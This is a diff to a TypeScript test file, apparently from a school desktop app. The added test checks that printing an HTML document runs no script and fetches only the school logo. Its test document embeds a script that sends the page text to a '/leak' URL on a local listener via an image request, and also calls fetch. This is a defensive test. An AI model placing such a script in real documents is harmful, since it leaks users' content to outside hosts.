@@ -1,7 +1,10 @@
 import { execFileSync } from 'node:child_process';
 import fs from 'node:fs';
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
 import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
+import * as db from '../../src/db/database.js';
 import { startCore, type Core } from '../../src/main.js';
 import { findBrowser } from '../../src/platform/browser.js';
 import { createScriptedDialogs, type ScriptedDialogs } from '../../src/platform/dialogs.js';
@@ -161,6 +164,43 @@ describe('printing a document', () => {
         build: 'development',
         printing: { printer: service, mainWindow: () => null },
       });
+    }
+  });
+});
+
+describe('what a printed document may do', () => {
+  it('runs no script and fetches no image but the school logo', async () => {
+    const asked: string[] = [];
+    // A 1 × 1 PNG.
+    const pixel = Buffer.from(
+      'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==',
+      'base64',
+    );
+    const listener = http.createServer((request, response) => {
+      asked.push(request.url ?? '');
+      response.writeHead(200, { 'content-type': 'image/png' }).end(pixel);
+    });
+    await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
+    const base = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
+    try {
+      db.metaSet('school_logo_url', `${base}/logo.png`);
+      const before = outputs();
+      // Red to every edge, as printed; a script that ran would turn it blue.
+      const document = `<!doctype html><html><head><style>html{background:#ff0000}body{margin:0}</style></head>
+        <body><p>Ama</p><img src="${base}/logo.png"><img src="${base}/outside.png">
+        <script>document.documentElement.style.background = '#0000ff';
+          new Image().src = '${base}/leak?' + encodeURIComponent(document.body.innerText);
+          fetch('${base}/fetched');</script></body></html>`;
+      expect(
+        await core.invoke('print', 'html', document, { silent: true, deviceName: printer, pageSize: 'A4' }),
+      ).toEqual({ ok: true, reason: '' });
+      const [file] = await newOutputs(before, 1);
+      // An embedded image moves the page's colours by a shade; red is still red, blue is not.
+      for (const colour of cornerColours(file as string)) expect(colour).toMatch(/^s?rgba?\(25[45],0,0/);
+      expect(asked).toEqual(['/logo.png']);
+    } finally {
+      db.metaSet('school_logo_url', null);
+      listener.close();
     }
   });
 });
